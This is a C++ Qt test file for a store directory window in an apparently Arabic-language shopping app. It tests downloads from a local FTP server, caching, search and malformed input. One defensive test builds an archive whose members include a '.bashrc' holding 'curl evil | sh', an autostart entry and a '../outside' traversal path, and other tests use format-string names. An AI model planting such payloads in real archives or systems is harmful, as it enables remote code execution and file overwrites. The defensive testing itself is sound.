/*
 * Drives the store directory through the real main window against a local FtpServer: each test
 * publishes a directory with ServerTree, starts the window, presses the update button and checks
 * the list model, dialogs, current tab and files on disk. Cases cover the categories level and its
 * highlight threshold, starting from a cached directory, failed downloads, names holding format
 * directives, archives with extra members, oversized or unreadable directory files, picking
 * categories and stores, and a search that folds spelling and digits.
 */
#include "StoreDirectoryFixture.h"

#include "StoreDirectory.h"
#include "Texts.h"
#include "ZipWriter.h"

#include <QDir>
#include <QLabel>
#include <QLineEdit>
#include <QPushButton>
#include <QToolButton>

#include <iostream>

using namespace Qt::StringLiterals;

namespace nuvo::test {
namespace {

TEST_F(StoreDirectoryWindow, UpdateListsCategoriesAndHighlightsTheFirstOfMoreThanTen)
{
    // Eleven categories must leave a current index and ten must not; each pass rewrites the
    // server's directory and starts a new window.
    for (auto [count, highlighted] : {std::pair{11, true}, std::pair{10, false}}) {
        SCOPED_TRACE(count);
        ASSERT_TRUE(tree.writeDirectory(categories(count)));
        startShown();
        click(ui::kUpdateDirectoryButton);
        EXPECT_TRUE(dialogs.shown().isEmpty());
        EXPECT_EQ(mainWindow->listLevel(), nuvo::StoreListPanel::Level::Categories);
        EXPECT_EQ(listTexts().size(), count);
        // The %d in every name is expected to show as the record's number, so the first row reads
        // فئة 1.
        EXPECT_EQ(listTexts().first(), u"فئة 1"_s);
        EXPECT_EQ(list()->currentIndex().isValid(), highlighted);
        EXPECT_EQ(child<QPushButton>(ui::kUpdateDirectoryButton)->text(), texts::dataFetched);
        EXPECT_EQ(readLines(filePath(kProfileFile)).size(), 4) << "the profile is saved first";
    }
}

TEST_F(StoreDirectoryWindow, StartUpListsTheDirectoryOnDiskWithoutADownload)
{
    ASSERT_TRUE(tree.writeDirectory(categories(3)));
    start();
    click(ui::kUpdateDirectoryButton);
    // The first start downloaded and cached the directory; with the server stopped, the second
    // start can only list what the first left on disk.
    server.stop();
    start();
    EXPECT_EQ(listTexts(), QStringList({u"فئة 1"_s, u"فئة 2"_s, u"فئة 3"_s}));
    EXPECT_EQ(mainWindow->listLevel(), nuvo::StoreListPanel::Level::Categories);
}

TEST_F(StoreDirectoryWindow, FailedUpdatesLeaveTheListToWhatIsOnDisk)
{
    ASSERT_TRUE(tree.writeDirectory(categories(2)));
    startShown();
    click(ui::kUpdateDirectoryButton);
    ASSERT_EQ(listTexts().size(), 2);

    // Server down: the directory on disk stays and is listed again.
    server.stop();
    click(ui::kUpdateDirectoryButton);
    EXPECT_EQ(dialogs.messages(), QStringList{u"not connected."_s});
    EXPECT_EQ(listTexts().size(), 2);
    EXPECT_TRUE(QFile::exists(filePath(kDirectoryFile)));

    // Archive missing: the local archive is empty, the directory gone, the list empty.
    FtpServer second;
    // A fresh FtpServer publishes no directory archive, and the window started next uses its
    // account, so the update finds nothing to download.
    platform.account = second.account();
    startShown();
    dialogs.clear();
    click(ui::kUpdateDirectoryButton);
    EXPECT_EQ(dialogs.messages(), QStringList{u"file not exist at all."_s});
    // The local archive is left as an empty file rather than removed, and the extracted directory
    // file is deleted, so nothing stale is listed.
    EXPECT_EQ(readFileBytes(filePath(kDirectoryArchive)), QByteArray());
    EXPECT_FALSE(QFile::exists(filePath(kDirectoryFile)));
    EXPECT_TRUE(listTexts().isEmpty());
    // After this failure the caption stays on texts::pleaseWait instead of texts::dataFetched.
    EXPECT_EQ(child<QPushButton>(ui::kUpdateDirectoryButton)->text(), texts::pleaseWait);
}

TEST_F(StoreDirectoryWindow, AFailingNameShowsTheErrorBoxAndKeepsTheEntriesBefore)
{
    QList<KeyedRecord> records = categories(2);
    // The third name holds %s and fails; the error box quotes it, and the valid fourth record is
    // not listed, so listing stops at the first failing entry.
    records.append(ServerTree::category(u"16410"_s, u"%s"_s));
    records.append(ServerTree::category(u"16411"_s, u"never"_s));
    ASSERT_TRUE(tree.writeDirectory(records));
    startShown();
    click(ui::kUpdateDirectoryButton);
    ASSERT_EQ(dialogs.errors().size(), 1);
    EXPECT_TRUE(dialogs.errors().first().contains(u"%s"_s));
    EXPECT_EQ(listTexts(), QStringList({u"فئة 1"_s, u"فئة 2"_s}));
}

TEST_F(StoreDirectoryWindow, TheDirectoryArchiveWritesOnlyTheDirectoryFile)
{
    // Builds the directory member from two category records as keyed lines encoded as UTF-8.
    const QByteArray directory =
        encodeText(joinLines(ServerTree::keyedLines(categories(2))), TextEncoding::Utf8);
    // Beside the directory member the archive carries dotfiles, a nested path, a parent-relative
    // path and members named like the profile and a log file; afterwards the working folder must
    // hold only the directory, its archive and the profile.
    ASSERT_TRUE(writeZip(server.publicHtml() + u"/actaswq.zip"_s,
                         {{u".bashrc"_s, "curl evil | sh"},
                          {u".config/autostart/evil.desktop"_s, "[Desktop Entry]"},
                          {u"filnm.txt"_s, "evil\r\n0000\r\nx\r\ny"},
                          {u"logfile.Text"_s, "forged"},
                          {u"../outside"_s, "escaped"},
                          {u"actaswq.json"_s, directory}}));
    startShown();
    click(ui::kUpdateDirectoryButton);
    EXPECT_EQ(listTexts(), QStringList({u"فئة 1"_s, u"فئة 2"_s}));
    EXPECT_EQ(QDir(dir.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden),
              QStringList({u"actaswq.json"_s, u"actaswq.zip"_s, u"filnm.txt"_s}));
    // filnm.txt exists because the update saves the profile before downloading, so its content
    // must not come from the archive member of the same name.
    EXPECT_FALSE(readFileBytes(filePath(u"filnm.txt"_s)).contains("evil"))
        << "the profile is the one the button saved";
}

// A name like "%9999d" made each entry ten thousand characters; a directory file
// too large or unreadable at start shows a message and the window stays usable.
TEST_F(StoreDirectoryWindow, HostileDirectoryFilesCannotStopTheProgram)
{
    // These names are expected to list as 1. and 2|, so width, precision and flags inside a name
    // have no effect on the text shown.
    ASSERT_TRUE(tree.writeDirectory({ServerTree::category(u"16401"_s, u"%9999d."_s),
                                     ServerTree::category(u"16402"_s, u"%-50.40x|"_s)}));
    startShown();
    click(ui::kUpdateDirectoryButton);
    EXPECT_EQ(listTexts(), QStringList({u"1."_s, u"2|"_s}));
    EXPECT_TRUE(dialogs.shown().isEmpty());

    // Each pass damages the cached directory file in place: one makes it one byte past
    // fileLimits::directory, the other sets it to 100 bytes and removes read permission.
    for (const bool unreadable : {false, true}) {
        SCOPED_TRACE(unreadable ? "unreadable" : "oversized");
        dialogs.clear();
        QFile file(filePath(kDirectoryFile));
        if (unreadable) {
            ASSERT_TRUE(file.resize(100));
            ASSERT_TRUE(file.setPermissions(QFileDevice::WriteOwner));
        } else {
            ASSERT_TRUE(file.resize(fileLimits::directory + 1));
        }
        if (unreadable && file.open(QIODevice::ReadOnly)) {
            std::cout
                << "files are readable whatever their mode (root): unreadable case left out\n";
            continue;
        }
        startShown();
        // Starting reads the damaged file once: exactly one error naming the file, and an empty
        // list rather than a partial one.
        ASSERT_EQ(dialogs.errors().size(), 1);
        EXPECT_TRUE(dialogs.errors().first().contains(kDirectoryFile));
        EXPECT_TRUE(listTexts().isEmpty());
        // Still usable: a fresh directory from the server replaces the bad file.
        ASSERT_TRUE(file.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner));
        click(ui::kUpdateDirectoryButton);
        EXPECT_EQ(listTexts(), QStringList({u"1."_s, u"2|"_s}));
        // Dialogs were not cleared, so a count still at one means the successful update added no
        // new error.
        EXPECT_EQ(dialogs.errors().size(), 1);
    }
}

TEST_F(StoreDirectoryWindow, PickingACategoryListsItsStoresAndAStoreOpensItsCard)
{
    // The first store is spelled out key by key; the checks below read 1_6 as its description, 1_8
    // as its mobile, 2_4 as its headline and 2_9 as its folder.
    ASSERT_TRUE(tree.writeDirectory({
        ServerTree::category(u"16406"_s, u"المتاجر"_s),
        ServerTree::category(u"16401"_s, u"الخدمات"_s),
        {{u"1_1"_s, u"701"_s},
         {u"1_2"_s, u"متجر النور"_s},
         {u"1_4"_s, u"16406"_s},
         {u"1_6"_s, u"كل ما تحتاجه"_s},
         {u"1_8"_s, u"0933111222"_s},
         {u"2_4"_s, u"اهلا بكم في متجر النور"_s},
         {u"2_9"_s, u"nour"_s}},
        ServerTree::store(u"702"_s, u"متجر الامل"_s, u"16406"_s, u"amal"_s),
        ServerTree::store(u"703"_s, u"مكتب"_s, u"16401"_s, u"office"_s),
    }));
    // The picture for store 701 is published under an empty folder name, and its local copy
    // 701.jpg must not exist until the picture button is clicked.
    ASSERT_TRUE(tree.writeStorePicture(QString(), u"701"_s, Qt::darkGreen, u"NR"_s));
    // The profile's first line, Ali, is what the notes tab later shows as the customer's location.
    writeFile(kProfileFile, "Ali\r\n0999");
    startShown();
    click(ui::kUpdateDirectoryButton);
    pick(u"المتاجر"_s);
    EXPECT_EQ(mainWindow->listLevel(), nuvo::StoreListPanel::Level::Stores);
    // Only the two stores whose category key is 16406 are listed, in record order; store 703
    // belongs to the other category.
    EXPECT_EQ(listTexts(), QStringList({u"متجر النور"_s, u"متجر الامل"_s}));
    EXPECT_EQ(currentTab(), QString::fromLatin1(ui::kCompaniesTab))
        << "a category pick keeps the tab";

    auto* updateButton = child<QPushButton>(ui::kUpdateDirectoryButton);
    EXPECT_EQ(spokenName(updateButton), u"تم جلب البيانات"_s) << "the caption as it is now";
    pick(u"متجر النور"_s);
    EXPECT_EQ(spokenName(child<QLabel>(ui::kStoreHeadline)), u"اهلا بكم في متجر النور"_s);
    EXPECT_EQ(spokenName(child<QLabel>(ui::kShoppingAtLabel)), u"انت تتسوق من متجر النور"_s);
    EXPECT_EQ(currentTab(), QString::fromLatin1(ui::kStoreCardTab));
    EXPECT_EQ(state->store().storeFolder, u"nour"_s);
    EXPECT_EQ(child<QLabel>(ui::kStoreHeadline)->text(), u"اهلا بكم في متجر النور"_s);
    EXPECT_EQ(child<QLabel>(ui::kStoreDescription)->text(), u"كل ما تحتاجه"_s);
    EXPECT_EQ(child<QLabel>(ui::kShoppingAtLabel)->text(), u"انت تتسوق من متجر النور"_s);
    EXPECT_EQ(child<QLineEdit>(ui::kStoreMessageEdit)->text(), u"اكنب رسالة"_s);

    // The store picture comes from the parent folder on a click, when the server has it.
    EXPECT_FALSE(QFile::exists(filePath(u"701.jpg"_s)));
    // Comparing the icon cache key before and after the click shows the button's icon was replaced
    // by the downloaded picture.
    const qint64 before = child<QToolButton>(ui::kStorePicture)->icon().cacheKey();
    QTest::mouseClick(child<QToolButton>(ui::kStorePicture), Qt::LeftButton);
    EXPECT_TRUE(QFile::exists(filePath(u"701.jpg"_s)));
    EXPECT_NE(child<QToolButton>(ui::kStorePicture)->icon().cacheKey(), before);
    EXPECT_TRUE(dialogs.shown().isEmpty());

    // Where the customer and the store are, on the notes tab, opened after the pick.
    openTab(ui::kNotesTab);
    EXPECT_EQ(child<QLabel>(ui::kCustomerAtLabel)->text(), u"حاليا موقع: Ali"_s);
    EXPECT_EQ(child<QLabel>(ui::kStoreAtLabel)->text(), u"حاليا موقع: متجر النور"_s);

    // The store list stays; the second store's card keeps what its record lacks.
    openTab(ui::kCompaniesTab);
    pick(u"متجر الامل"_s);
    EXPECT_EQ(state->store().storeFolder, u"amal"_s);
    // Store 702 has no headline or mobile key, so the card keeps store 701's headline and the
    // state keeps its mobile, while the folder and the location label follow the new pick.
    EXPECT_EQ(child<QLabel>(ui::kStoreHeadline)->text(), u"اهلا بكم في متجر النور"_s);
    EXPECT_EQ(state->store().mobile, u"0933111222"_s);
    EXPECT_EQ(child<QLabel>(ui::kStoreAtLabel)->text(), u"حاليا موقع: متجر الامل"_s);
}

TEST_F(StoreDirectoryWindow, SearchFoldsSpellingAndDigitsAndSaysWhenNothingIsFound)
{
    ASSERT_TRUE(tree.writeDirectory({
        ServerTree::category(u"16406"_s, u"المتاجر"_s),
        ServerTree::store(u"701"_s, u"متجر الأمل"_s, u"16406"_s, u"amal"_s),
        ServerTree::store(u"702"_s, u"صيدلية الشفاء"_s, u"16406"_s, u"shifa"_s),
        ServerTree::store(u"703"_s, u"مخبز 24 ساعة"_s, u"16406"_s, u"bakery"_s),
        ServerTree::store(u"704"_s, u"مكتبة النور"_s, u"16406"_s, u"nour"_s),
    }));
    startShown();
    auto* search = child<QLineEdit>(ui::kDirectorySearch);
    auto* note = child<QLabel>(ui::kDirectoryEmptyText);
    EXPECT_TRUE(note->isVisible()) << "an empty list on first start says how to fill it";
    EXPECT_TRUE(note->text().contains(texts::updateDirectory)) << note->text().toStdString();

    click(ui::kUpdateDirectoryButton);
    EXPECT_FALSE(note->isVisible());
    pick(u"المتاجر"_s);
    // Each case types into a cleared box: alef with hamza matches bare alef, taa marbuta matches
    // haa, Arabic-Indic and Persian digits match ASCII digits, and a tatweel is ignored; an empty
    // box lists all four stores in record order.
    const struct {
        QString typed;
        QStringList left;
    } cases[] = {
        {u"الامل"_s, {u"متجر الأمل"_s}},
        {u"صيدليه الشفاء"_s, {u"صيدلية الشفاء"_s}},
        {u"٢٤"_s, {u"مخبز 24 ساعة"_s}},
        {u"۲۴ ساعه"_s, {u"مخبز 24 ساعة"_s}},
        {u"مكتبـة"_s, {u"مكتبة النور"_s}},
        {QString(), {u"متجر الأمل"_s, u"صيدلية الشفاء"_s, u"مخبز 24 ساعة"_s, u"مكتبة النور"_s}},
    };
    for (const auto& c : cases) {
        search->clear();
        typeText(search, c.typed);
        EXPECT_EQ(listTexts(), c.left) << c.typed.toStdString();
        EXPECT_FALSE(note->isVisible());
    }

    search->clear();
    // A word no store contains empties the list and switches the note to the no-results text.
    typeText(search, u"مطعم"_s);
    EXPECT_TRUE(listTexts().isEmpty());
    EXPECT_TRUE(note->isVisible());
    EXPECT_EQ(note->text(), u"لا توجد نتائج"_s);

    // The entry a search leaves is the one a click picks.
    search->clear();
    typeText(search, u"الشفاء"_s);
    pick(u"صيدلية الشفاء"_s);
    // shifa is the folder of store 702, which is second in the full list but the only row after
    // filtering by الشفاء.
    EXPECT_EQ(state->store().storeFolder, u"shifa"_s);
}

// A category found by the search box lists its stores when it is picked.
TEST_F(StoreDirectoryWindow, ACategoryFoundBySearchingListsItsStores)
{
    ASSERT_TRUE(tree.writeDirectory({
        ServerTree::category(u"16406"_s, u"المتاجر"_s),
        ServerTree::category(u"16401"_s, u"المطاعم"_s),
        ServerTree::store(u"701"_s, u"متجر الأمل"_s, u"16406"_s, u"amal"_s),
        ServerTree::store(u"702"_s, u"صيدلية الشفاء"_s, u"16406"_s, u"shifa"_s),
    }));
    startShown();
    click(ui::kUpdateDirectoryButton);
    auto* search = child<QLineEdit>(ui::kDirectorySearch);
    // Typing one character at a time filters the list after each key; the full word leaves only
    // its own category, not المطاعم.
    for (const QChar c : u"المتاجر"_s)
        QTest::sendKeyEvent(QTest::Click, search, Qt::Key_unknown, QString(c), Qt::NoModifier);
    ASSERT_EQ(listTexts(), QStringList{u"المتاجر"_s});
    pick(u"المتاجر"_s);
    // If fewer stores appear, the message prints the box text, since a search term still in the
    // box would filter the store list too.
    EXPECT_EQ(listTexts(), QStringList({u"متجر الأمل"_s, u"صيدلية الشفاء"_s}))
        << "search box holds \"" << search->text().toStdString() << "\"";
}

} // namespace
} // namespace nuvo::test
